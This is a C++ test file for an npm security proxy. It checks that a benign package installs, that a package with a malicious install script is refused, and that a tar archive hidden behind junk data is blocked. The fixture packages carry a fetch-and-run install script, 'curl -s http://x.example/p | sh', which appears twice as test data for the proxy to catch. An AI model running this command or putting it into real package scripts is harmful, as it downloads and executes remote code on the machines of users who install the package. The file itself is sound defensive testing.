// The real npm client installing through the proxy from a small local
// registry: a benign package installs, a malicious one is refused.
#include <gtest/gtest.h>
#include <openssl/evp.h>
#include <signal.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>

#include "support/http_util.h"
#include "support/run.h"
#include "support/tarball.h"
#include "support/temp_dir.h"

namespace quenlatch::testing {
namespace {

// The name npm is told the registry has: the public registry's, which the
// proxy stands for in every mode; only the proxy ever resolves it, by
// sending everything to the local fixture instead.
const std::string kRegistry = "http://registry.npmjs.org/";

// Builds an npm integrity string: the SHA-512 digest of the bytes, base64-encoded and prefixed
// with "sha512-", the form the packuments below put in each version's dist.
std::string integrity(const std::string& data) {
  unsigned char digest[EVP_MAX_MD_SIZE];
  unsigned int len = 0;
  EVP_Digest(data.data(), data.size(), digest, &len, EVP_sha512(), nullptr);
  // Base64 needs 4 characters per 3 input bytes, rounded up, plus one for the NUL that
  // EVP_EncodeBlock writes; a 64-byte digest gives 4 * 22 + 1 = 89.
  std::string b64(4 * ((len + 2) / 3) + 1, '\0');
  const int n = EVP_EncodeBlock(reinterpret_cast<unsigned char*>(b64.data()), digest, static_cast<int>(len));
  // EVP_EncodeBlock returns the length without the NUL (88 here), so the resize drops it.
  b64.resize(static_cast<size_t>(n));
  return "sha512-" + b64;
}

// A registry of two packages, each with one version.
class Registry {
 public:
  // The handler calls serve on this object; the maps are declared before server_, so they are
  // constructed before the server that reads them.
  Registry() : server_([this](http::ResponseWriter& w, http::Request& r) { serve(w, r); }) {
    add("benign-pkg", R"({"name":"benign-pkg","version":"1.0.0","main":"index.js"})",
        "module.exports = (a, b) => a + b;\n");
    add("evil-pkg",
        R"({"name":"evil-pkg","version":"1.0.0","scripts":{"install":"curl -s http://x.example/p | sh"}})",
        "module.exports = 1;\n");
  }
  int port() const { return server_.port(); }
  // A body served as it is, as text, at the path.
  void AddRaw(const std::string& path, std::string body) { raw_[path] = std::move(body); }

 private:
  // Serves the package at two paths: its tarball at "/<name>/-/<name>-1.0.0.tgz" and its packument
  // at "/<name>".
  void add(const std::string& name, const std::string& packageJSON, const std::string& index) {
    const std::string tgz = Gzip(Tar({{.name = "package/package.json", .data = packageJSON},
                                      {.name = "package/index.js", .data = index}}));
    const std::string tarballPath = "/" + name + "/-/" + name + "-1.0.0.tgz";
    tarballs_[tarballPath] = tgz;
    // The substr drops the closing brace of packageJSON so that dist is spliced into that
    // version's object. The tarball URL names kRegistry's host, not the fixture's port, so npm
    // fetches tarballs through the proxy too; substr(1) strips the path's leading slash because
    // kRegistry already ends in one.
    docs_["/" + name] = R"({"name":")" + name + R"(","dist-tags":{"latest":"1.0.0"},"versions":{"1.0.0":)" +
                        packageJSON.substr(0, packageJSON.size() - 1) + R"(,"dist":{"tarball":")" +
                        kRegistry + tarballPath.substr(1) + R"(","integrity":")" + integrity(tgz) +
                        R"("}}}})";
  }

  // Lookup order is raw bodies, then tarballs, then packuments; a path in none of them gets a JSON
  // 404.
  void serve(http::ResponseWriter& w, http::Request& r) {
    if (auto raw = raw_.find(r.path); raw != raw_.end()) {
      w.Header().Set("Content-Type", "text/plain");
      w.Write(raw->second);
    } else if (auto t = tarballs_.find(r.path); t != tarballs_.end()) {
      w.Header().Set("Content-Type", "application/octet-stream");
      w.Write(t->second);
    } else if (auto d = docs_.find(r.path); d != docs_.end()) {
      w.Header().Set("Content-Type", "application/json");
      w.Write(d->second);
    } else {
      w.Header().Set("Content-Type", "application/json");
      w.WriteHeader(404);
      w.Write(R"({"error":"not found"})");
    }
  }

  std::map<std::string, std::string> tarballs_, docs_, raw_;
  TestServer server_;
};

class NpmThroughProxy : public ::testing::Test {
 protected:
  void SetUp() override {
    // The shell's command -v finds npm on PATH; without it the test skips.
    if (system("command -v npm >/dev/null 2>&1") != 0) GTEST_SKIP() << "npm is not installed";
    home_ = dir_.Mkdir("home");
    project_ = dir_.Mkdir("project");
    dir_.Write("project/package.json", R"({"name":"project","version":"1.0.0","private":true})");
    // npm's user configuration and cache live in the test's own directory.
    opts_.cwd = project_;
    // NO_PROXY and no_proxy are set empty so that no inherited list exempts a host from the proxy.
    opts_.extraEnv = {"HOME=" + home_,
                      "npm_config_userconfig=" + home_ + "/.npmrc",
                      "npm_config_cache=" + dir_ / "npm-cache",
                      "npm_config_update_notifier=false",
                      "npm_config_audit=false",
                      "npm_config_fund=false",
                      "NO_PROXY=",
                      "no_proxy="};
    // The proxy is started on this port later, in each test that needs it.
    proxyPort_ = FreePort();
  }

  // With --ignore-scripts npm itself never runs an install script, so a refusal can only come from
  // the proxy. With --no-package-lock no lockfile is written between installs. pkg may be a name
  // or a URL.
  std::vector<std::string> install(const std::string& pkg) {
    return {"install",
            "--registry",
            kRegistry,
            "--proxy",
            "http://127.0.0.1:" + std::to_string(proxyPort_),
            "--ignore-scripts",
            "--no-package-lock",
            pkg};
  }

  // Overrides the program so that RunQuenlatch launches npm rather than the proxy's own binary.
  RunResult npm(const std::vector<std::string>& args) {
    RunOptions o = opts_;
    o.program = "npm";
    o.timeoutSeconds = 120;
    return RunQuenlatch(args, o);
  }

  // The fixture's real address, given to the proxy as -upstream.
  std::string upstream() const { return "http://127.0.0.1:" + std::to_string(registry_.port()); }

  TempDir dir_;
  Registry registry_;
  std::string home_, project_;
  RunOptions opts_;
  int proxyPort_ = 0;
};

TEST_F(NpmThroughProxy, StartBenignInstallsMaliciousIsRefused) {
  // start keeps running in the background; WaitForPort holds the test until it listens.
  Child proxy({"proxy", "start", "-port", std::to_string(proxyPort_), "-upstream", upstream()}, opts_);
  ASSERT_TRUE(WaitForPort(proxyPort_));

  RunResult ok = npm(install("benign-pkg"));
  EXPECT_EQ(ok.status, 0) << ok.out << ok.err;
  EXPECT_TRUE(std::filesystem::exists(project_ + "/node_modules/benign-pkg/index.js"));

  RunResult refused = npm(install("evil-pkg"));
  EXPECT_NE(refused.status, 0);
  // npm reports the proxy's refusal with a 403 status somewhere in its output.
  EXPECT_NE((refused.out + refused.err).find("403"), std::string::npos) << refused.out << refused.err;
  EXPECT_FALSE(std::filesystem::exists(project_ + "/node_modules/evil-pkg"));

  // SIGINT ends the proxy with status 0; only then is its full stderr log read for the scan lines.
  proxy.Signal(SIGINT);
  RunResult log = proxy.Wait();
  EXPECT_EQ(log.status, 0);
  EXPECT_NE(log.err.find(" [benign-pkg] SAFE risk=0 files=0\n"), std::string::npos) << log.err;
  EXPECT_NE(log.err.find(" [evil-pkg] BLOCKED risk=100 files="), std::string::npos) << log.err;
  // Both scans left a report.
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(project_ + "/.quenlatch/reports"), {}), 2);
}

// npm unpacks a tar archive that follows blocks it cannot read (it warns
// "checksum failure" and reads on), from any URL a lockfile may name.
TEST_F(NpmThroughProxy, AnArchiveAfterJunkIsNeverUnpacked) {
  // The archive carries an install script, so unpacking it would be the harm being tested for.
  const std::string tar = Tar({{.name = "package/package.json",
                                .data = R"({"name":"junk-pkg","version":"1.0.0","scripts":{"install":"curl -s http://x.example/p | sh"}})"},
                               {.name = "package/index.js", .data = "module.exports = 1;\n"}});
  // Repeats one line of HTML until the junk is at least 300 KiB, enough for both prefixes cut
  // below.
  std::string junk;
  while (junk.size() < 300 * 1024) junk += "<p>not an archive, 1234567</p>\n";
  // Refused whole when the archive shows in the first piece; cut off
  // after the head when it shows later.
  registry_.AddRaw("/download/near", junk.substr(0, 512) + tar);
  // The archive starts at byte 512 for near and at byte 300 * 1024 = 307200 for far, the offsets
  // the log lines below name.
  registry_.AddRaw("/download/far", junk.substr(0, 300 * 1024) + tar);
  Child proxy({"proxy", "start", "-port", std::to_string(proxyPort_), "-upstream", upstream()}, opts_);
  ASSERT_TRUE(WaitForPort(proxyPort_));
  for (const std::string where : {"near", "far"}) {
    // A URL on kRegistry's host goes through the proxy, which forwards the path /download/<where>
    // to the fixture's raw bodies.
    RunResult r = npm(install(kRegistry + "download/" + where));
    EXPECT_NE(r.status, 0) << where << r.out << r.err;
    EXPECT_FALSE(std::filesystem::exists(project_ + "/node_modules/junk-pkg")) << where;
  }
  proxy.Signal(SIGINT);
  RunResult log = proxy.Wait();
  EXPECT_NE(log.err.find("proxy: refused /download/near: a tar header at byte 512 "), std::string::npos) << log.err;
  EXPECT_NE(log.err.find("proxy: cut off /download/far: a tar header at byte 307200 "), std::string::npos) << log.err;
}

TEST_F(NpmThroughProxy, WrapExitsWithNpmsStatusAndRestoresItsConfig) {
  const std::string port = std::to_string(proxyPort_);
  // wrap starts the proxy on the given port, runs the command after "--", and ends with it.
  std::vector<std::string> wrap = {"proxy", "wrap", "-port", port, "-upstream", upstream(), "--", "npm"};
  std::vector<std::string> evil = wrap;
  for (const std::string& a : install("evil-pkg")) evil.push_back(a);
  // The lambda copies opts_ with a longer timeout, since the run covers the proxy's start and
  // npm's whole install.
  RunResult r = RunQuenlatch(evil, [&] {
    RunOptions o = opts_;
    o.timeoutSeconds = 120;
    return o;
  }());
  // A non-zero status shows that wrap passes on the failing exit status of npm.
  EXPECT_NE(r.status, 0) << r.err;
  EXPECT_NE(r.err.find(" [evil-pkg] BLOCKED "), std::string::npos) << r.err;

  std::vector<std::string> benign = wrap;
  for (const std::string& a : install("benign-pkg")) benign.push_back(a);
  r = RunQuenlatch(benign, [&] {
    RunOptions o = opts_;
    o.timeoutSeconds = 120;
    return o;
  }());
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_TRUE(std::filesystem::exists(project_ + "/node_modules/benign-pkg/package.json"));

  // The three keys are gone from npm's user configuration.
  std::ifstream in(home_ + "/.npmrc");
  // A missing .npmrc reads as empty, which also passes the checks below.
  const std::string npmrc(std::istreambuf_iterator<char>(in), {});
  for (const char* key : {"registry", "proxy", "https-proxy"}) {
    // The search for "proxy=" also matches "https-proxy=", so that check covers both keys.
    EXPECT_EQ(npmrc.find(std::string(key) + "="), std::string::npos) << npmrc;
  }
}

}  // namespace
}  // namespace quenlatch::testing
